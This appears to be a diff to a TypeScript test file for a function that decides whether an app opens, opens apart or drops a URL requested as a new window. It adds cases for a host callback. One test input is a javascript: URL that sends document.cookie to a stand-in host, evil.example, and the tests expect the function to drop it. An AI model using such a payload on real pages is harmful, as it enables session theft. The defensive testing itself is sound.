@@ -61,8 +61,10 @@ it('reads only the start of a URL, however long it is', () => {
   expect(schemeOf('a'.repeat(1_000_000))).toBeNull();
 });
 
+// The host opens windows apart (the web's frame, for other sites) only where the second column says.
 it.each([
   ['https://app.vantrope.example/receipt/1', { kind: 'open', url: 'https://app.vantrope.example/receipt/1' }],
+  ['https://example.com/help', { kind: 'open', url: 'https://example.com/help' }],
   ['about:blank', { kind: 'drop', scheme: 'about' }],
   ['About:srcdoc', { kind: 'drop', scheme: 'about' }],
   ['javascript:fetch("https://evil.example/?c="+document.cookie)', { kind: 'drop', scheme: 'javascript' }],
@@ -76,5 +78,17 @@ it.each([
   // A scheme starts the URL; one further in is only text.
   ['%tel:0803', { kind: 'drop', scheme: null }],
 ] as const)('a new window for %s → %j', (url, expected) => {
-  expect(decideWindow(url)).toEqual(expected);
+  expect(decideWindow(url, () => false)).toEqual(expected);
+});
+
+it.each([
+  ['https://example.com/help', true, { kind: 'apart', url: 'https://example.com/help' }],
+  ['https://app.vantrope.example/receipt/1', false, { kind: 'open', url: 'https://app.vantrope.example/receipt/1' }],
+  ['javascript:alert(1)', true, { kind: 'drop', scheme: 'javascript' }],
+  ['about:blank', true, { kind: 'drop', scheme: 'about' }],
+  [null, true, { kind: 'drop', scheme: null }],
+] as const)('a new window for %s, where the host opens it apart: %s → %j', (url, isApart, expected) => {
+  const opensApart = jest.fn(() => isApart);
+  expect(decideWindow(url, opensApart)).toEqual(expected);
+  expect(opensApart.mock.calls).toEqual(expected.kind === 'drop' ? [] : [[url]]);
 });
